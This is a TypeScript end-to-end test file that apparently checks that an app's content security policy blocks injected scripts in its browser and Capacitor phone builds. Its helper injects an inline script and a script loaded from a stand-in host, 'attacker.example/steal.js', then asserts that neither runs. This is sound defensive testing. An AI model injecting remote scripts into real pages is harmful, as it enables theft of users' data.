import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { build } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openFakeAndroid } from './phone_bridge/fake_android';
import { launchBrowser, openPhone, useStack } from './support/app_harness';
import { takeCspViolations } from './support/csp_violations';
import { visiblePage } from './support/screens';

// The app runs under its content security policy everywhere (every journey fails on a
// violation, see support/fail_on_csp_violations.ts). Here: what the policy is there for,
// markup that got into a page runs nothing, in the browser build (the backend's header)
// and in the phone build (index.html's own policy, with Capacitor's bridge).

const ROOT = path.resolve(import.meta.dirname, '..');

/** Puts an inline script and a script of another site into the page; answers whether either ran. */
async function injectedScriptsRan(page: Page): Promise<boolean> {
  return page.evaluate(async () => {
    const flag = window as unknown as { injected?: boolean };
    const inline = document.createElement('script');
    inline.textContent = 'window.injected = true;';
    document.body.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://attacker.example/steal.js';
    const settled = new Promise((resolve) => foreign.addEventListener('error', resolve));
    document.body.append(foreign);
    await settled;
    return flag.injected === true;
  });
}

/** The violations this test caused on purpose: the two scripts it put in, and nothing else. */
function expectOnlyInjectedRefused(): void {
  const seen = takeCspViolations();
  expect(seen.some((v) => /inline/i.test(v))).toBe(true);
  expect(seen.some((v) => v.includes('attacker.example'))).toBe(true);
  expect(seen.filter((v) => !/inline|attacker\.example/i.test(v))).toEqual([]);
}

describe('the browser build, under the backend’s policy', () => {
  const env = useStack();

  it('runs no script put into its page', async () => {
    const { page, context } = await openPhone(env.browser, env.stack.baseUrl);
    const answer = await page.goto('/login');
    expect(answer?.headers()['content-security-policy']).toMatch(/(^|; )script-src 'self'(;|$)/);
    await visiblePage(page).getByText('Forgot Password?').waitFor();
    expect(await injectedScriptsRan(page)).toBe(false);
    expectOnlyInjectedRefused();
    await context.close();
  });
});

describe('the phone build, under the policy of its index.html', () => {
  const BACKEND = 'https://backend.example';
  let site: string;
  let browser: Browser;
  beforeAll(async () => {
    site = mkdtempSync(path.join(tmpdir(), 'pelvar-phone-build-'));
    process.env.VITE_API_BASE_URL = `${BACKEND}/api/v1/`;
    try {
      await Promise.all([
        build({ configFile: path.join(ROOT, 'vite.config.ts'), root: ROOT, logLevel: 'error', build: { outDir: site, emptyOutDir: true } }),
        launchBrowser().then((b) => (browser = b)),
      ]);
    } finally {
      delete process.env.VITE_API_BASE_URL;
    }
  });
  afterAll(async () => {
    await browser?.close();
    rmSync(site, { recursive: true, force: true });
  });

  it('starts through Capacitor’s bridge to the onboarding, and runs no script put into its page', async () => {
    const phone = await openFakeAndroid(browser, '', {
      site,
      nativePlugins: {
        App: ['getInfo', 'exitApp'],
        SplashScreen: ['show', 'hide'],
        SecureStorage: ['internalGetItem', 'internalSetItem', 'internalRemoveItem', 'internalGetPrefixedKeys', 'internalClearItemsWithPrefix'],
        FirebaseMessaging: ['requestPermissions', 'getToken'],
        LocalNotifications: ['createChannel', 'requestPermissions'],
        Network: ['getStatus'],
        DurableFiles: ['read', 'write'],
      },
      pluginAnswers: {
        'SplashScreen.show': { data: {} },
        'SplashScreen.hide': { data: {} },
        'SecureStorage.internalGetPrefixedKeys': { data: { keys: [] } },
        'LocalNotifications.createChannel': { data: {} },
        'FirebaseMessaging.requestPermissions': { data: { receive: 'denied' } },
        'Network.getStatus': { data: { connected: true, connectionType: 'wifi' } },
        'DurableFiles.read': { data: {} },
      },
    });
    const { page } = phone;
    await page.waitForURL('**/onBoardingPage');
    await visiblePage(page).getByText('Get Started').waitFor();
    const policy = await page.evaluate(() => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'));
    expect(policy).toContain(`connect-src 'self' ${BACKEND};`);
    expect(await injectedScriptsRan(page)).toBe(false);
    expectOnlyInjectedRefused();
    await phone.close();
  });
});
